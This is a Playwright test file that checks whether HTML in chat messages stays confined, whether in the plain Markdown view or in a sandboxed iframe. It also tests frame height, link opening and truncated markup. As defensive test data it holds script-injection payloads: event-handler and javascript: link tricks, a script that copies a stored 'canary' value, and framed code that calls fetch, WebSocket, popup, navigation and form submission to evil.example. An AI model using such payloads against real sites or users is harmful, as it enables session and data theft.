/*
 * Opens seeded chats in a real browser and checks that HTML inside messages is displayed without
 * reaching the page around it. openSeededChat stores the conversation and opens it, then each test
 * inspects the message list or the iframe titled "Message content", where messages with several
 * styled panels appear. Message code leaves its traces in places the tests can read afterwards:
 * the body's data attributes, localStorage, the address, new pages and recorded requests. The
 * later tests cover the frame's height, links opened from it, and replies whose markup breaks off.
 */
import { expect, test, type Page, type Request } from '@playwright/test';
import { characterIdByName, seedChat, type SeedMessage } from './fixtures/chats';

const log = (page: Page) => page.getByRole('log');

/**
 * The first visit to the start page puts the browser on the app's origin, which localStorage
 * needs. The chat is stored before its own address is opened, so the id 'render' has to match the
 * path /chat/render.
 */
async function openSeededChat(page: Page, messages: readonly SeedMessage[]) {
  await page.goto('/');
  const assistant = await characterIdByName(page, 'Assistant');
  await seedChat(page, { id: 'render', characterId: assistant, messages });
  // The script in the plain message tries to copy this value to the key 'pwned', so the first test
  // reads both keys back.
  await page.evaluate(() => localStorage.setItem('canary', 'secret-canary-value'));
  await page.goto('/chat/render');
  await expect(log(page)).toBeVisible({ timeout: 30_000 });
}

/** Requests that leave for anywhere but the app's own server. */
function watchOutsideRequests(page: Page): Request[] {
  // The page must already be on the app when this runs. On about:blank the origin is the string
  // 'null', and the app's own requests would then count as outside ones.
  const origin = new URL(page.url() || 'http://127.0.0.1/').origin;
  const outside: Request[] = [];
  page.on('request', (request) => {
    const url = request.url();
    // These addresses need no server. A data: address also has the origin 'null', so without this
    // line an inline image would be listed as an outside request.
    if (url.startsWith('data:') || url.startsWith('blob:') || url.startsWith('about:')) return;
    if (new URL(url).origin !== origin) outside.push(request);
  });
  return outside;
}

/**
 * Each line tries another way out: a script, two event handlers, a javascript: link, a foreign
 * frame and a style sheet that hides the page. The handlers write different words to data-pwned,
 * so a failure shows which one ran.
 */
const attacks = [
  '<script>document.body.dataset.pwned = "script"; localStorage.setItem("pwned", localStorage.getItem("canary"));</script>',
  '<img src="x" onerror="document.body.dataset.pwned = \'img\'">',
  '<a href="javascript:document.body.dataset.pwned=\'link\'">click me</a>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<svg onload="document.body.dataset.pwned = \'svg\'"></svg>',
  '<style>body { display: none !important; } .chat-page { visibility: hidden; }</style>',
].join('\n');

// Three styled panels make the message "complex": it is shown in the sandboxed frame.
const framedAttack = `<div style="display:flex;padding:8px">Status panel</div><div style="color:red">a</div><div style="color:blue">b</div>
<script>
  try { parent.document.body.dataset.pwned = 'frame'; } catch (e) {}
  try { localStorage.getItem('canary'); parent.localStorage.setItem('pwned', 'frame'); } catch (e) {}
  try { fetch('https://evil.example/fetch'); } catch (e) {}
  try { new WebSocket('wss://evil.example/ws'); } catch (e) {}
  try { window.open('https://evil.example/popup'); } catch (e) {}
  try { top.location.href = 'https://evil.example/top'; } catch (e) {}
  try { var f = document.createElement('form'); f.action = 'https://evil.example/form'; document.body.appendChild(f); f.submit(); } catch (e) {}
</script>
${attacks.replace(/<style>.*<\/style>/, '')}`;

test('message HTML changes nothing outside its frame, in the Markdown path and in the sandboxed view', async ({ page, context }) => {
  const popups: string[] = [];
  context.on('page', (p) => popups.push(p.url()));
  await page.goto('/');
  // Watching starts after the first navigation, which supplies the origin, and before the chat
  // opens, so requests made while the messages render are recorded. The framed copy of the markup
  // omits the style element, whose display: none would hide the panel this test waits for.
  const outside = watchOutsideRequests(page);
  await openSeededChat(page, [
    { role: 'user', content: 'Show me' },
    { role: 'assistant', content: `Plain path:\n${attacks}` },
    { role: 'assistant', content: framedAttack },
  ]);
  const plain = log(page).locator('[data-message-id]').filter({ hasText: 'Plain path:' });
  // Waiting for the text first gives the next check meaning: a count of zero links would also hold
  // for a message that has not rendered yet.
  await expect(plain).toContainText('click me');
  // The link's target was refused, so it is text, not a link.
  await expect(plain.getByRole('link', { name: 'click me' })).toHaveCount(0);
  await expect(page.frameLocator('iframe[title="Message content"]').getByText('Status panel')).toBeVisible();
  // Nothing signals that a script did not run, so a fixed pause gives handlers, requests and
  // navigations time to show themselves before the state is read.
  await page.waitForTimeout(1500);

  // A missing data attribute is turned into null, the same value getItem gives for a missing key.
  // The path shows whether the frame managed to navigate the whole page away.
  const state = await page.evaluate(() => ({
    pwned: document.body.dataset.pwned ?? null,
    stored: localStorage.getItem('pwned'),
    canary: localStorage.getItem('canary'),
    url: location.pathname,
  }));
  expect(state).toEqual({ pwned: null, stored: null, canary: 'secret-canary-value', url: '/chat/render' });
  await expect(page.locator('.chat-page, ion-page, .ion-page').first()).toBeVisible();
  expect(popups).toEqual([]);
  expect(outside.map((r) => r.url())).toEqual([]);
});

test('a complex HTML message renders in its frame at the height of its content', async ({ page }) => {
  const panel = `<div style="display:grid;gap:8px"><div style="height:420px;background:linear-gradient(#334,#556);border-radius:12px">Tall panel</div></div>
<div style="box-shadow:0 0 4px #000">x</div><div style="animation: none">y</div>`;
  await openSeededChat(page, [{ role: 'user', content: 'Panel please' }, { role: 'assistant', content: panel }]);
  const frame = page.frameLocator('iframe[title="Message content"]');
  await expect(frame.getByText('Tall panel')).toBeVisible();
  // The height is polled because it settles after the content appears, and a missing box counts as
  // 0 so that polling goes on. The 420px panel is followed by two more lines, x and y, so a view
  // that fits everything is taller than 420.
  await expect.poll(async () => (await page.locator('.html-view').boundingBox())?.height ?? 0, { timeout: 10_000 }).toBeGreaterThan(420);
});

test('a link in the frame opens on a tap, never from a script', async ({ page, context }) => {
  // The route is set on the context because the link opens a new page, which a route on this page
  // would not cover. The answer is made up locally, so no network is needed.
  await context.route('https://example.org/**', (route) => route.fulfill({ body: 'ok', contentType: 'text/plain' }));
  // After 7 seconds the script posts an openLink message to the parent by itself. The 9 second
  // wait below spans that moment, so the empty popup list is checked about 2 seconds after the
  // message was sent.
  const html = `<div style="display:flex"><a href="https://example.org/tapped">Open the page</a></div><div style="color:red">a</div><div style="color:red">b</div>
<script>setTimeout(function () { var m = { handler: 'openLink', args: ['https://example.org/scripted'] }; m.__quorvelHtmlView = true; parent.postMessage(m, '*'); }, 7000);</script>`;
  const popups: string[] = [];
  context.on('page', (p) => popups.push(p.url()));
  await openSeededChat(page, [{ role: 'user', content: 'Link?' }, { role: 'assistant', content: html }]);
  const frame = page.frameLocator('iframe[title="Message content"]');
  await expect(frame.getByText('Open the page')).toBeVisible();
  // The test driver's own page scripts count as gestures for a few seconds;
  // the frame's script speaks only once that has long passed.
  await page.waitForTimeout(9000);
  expect(popups).toEqual([]);
  // Listening begins before the click, since a page that opened in between would be missed.
  const popup = context.waitForEvent('page');
  await frame.getByText('Open the page').click();
  await (await popup).waitForLoadState();
  expect(popups).toEqual(['https://example.org/tapped']);
});

// A reply cut short mid-tag swallows whatever the page has after it: the view's own code must not be there to swallow.
const cutShort: readonly (readonly [string, string])[] = [
  ['an attribute left open', '<div style="color:red'],
  ['a tag left open', '<div style="color:red">red <span class='],
  ['a comment left open', '<!-- a note that never ends'],
  ['a script left open', '<script>var unfinished = 1;'],
  ['a script tag left open', '<script'],
  ['a style left open', '<style>.x { color: red;'],
  ['a text area left open', '<textarea>draft'],
  ['a text area tag left open', '<textarea rows="3'],
];

for (const [name, tail] of cutShort) {
  test(`a reply with ${name} shows its content at full height, never the view's own code`, async ({ page }) => {
    // The three complete panels come before the broken tail, so the message still goes to the
    // frame and the tail can affect only what follows it.
    const panel = '<div style="height:320px;background:#334">Tall panel</div><div style="color:red">a</div><div style="color:blue">b</div>';
    await openSeededChat(page, [{ role: 'user', content: 'Panel please' }, { role: 'assistant', content: `${panel}\n${tail}` }]);
    const frame = page.frameLocator('iframe[title="Message content"]');
    await expect(frame.getByText('Tall panel')).toBeVisible();
    // The height report only comes from the view's own script.
    await expect.poll(async () => (await page.locator('.html-view').boundingBox())?.height ?? 0, { timeout: 10_000 }).toBeGreaterThan(320);
    // innerText leaves out what a text area holds, so the values are added. With
    // '<textarea>draft', any markup placed after the message would end up in that value, behind
    // the word draft.
    const shown = await frame.locator('body').evaluate((body: HTMLElement) => body.innerText + [...body.querySelectorAll('textarea')].map((t) => t.value).join(''));
    expect(shown).not.toContain('__quorvelHtmlView');
    expect(shown).not.toContain('function');
    expect(shown).not.toContain('</');
  });
}
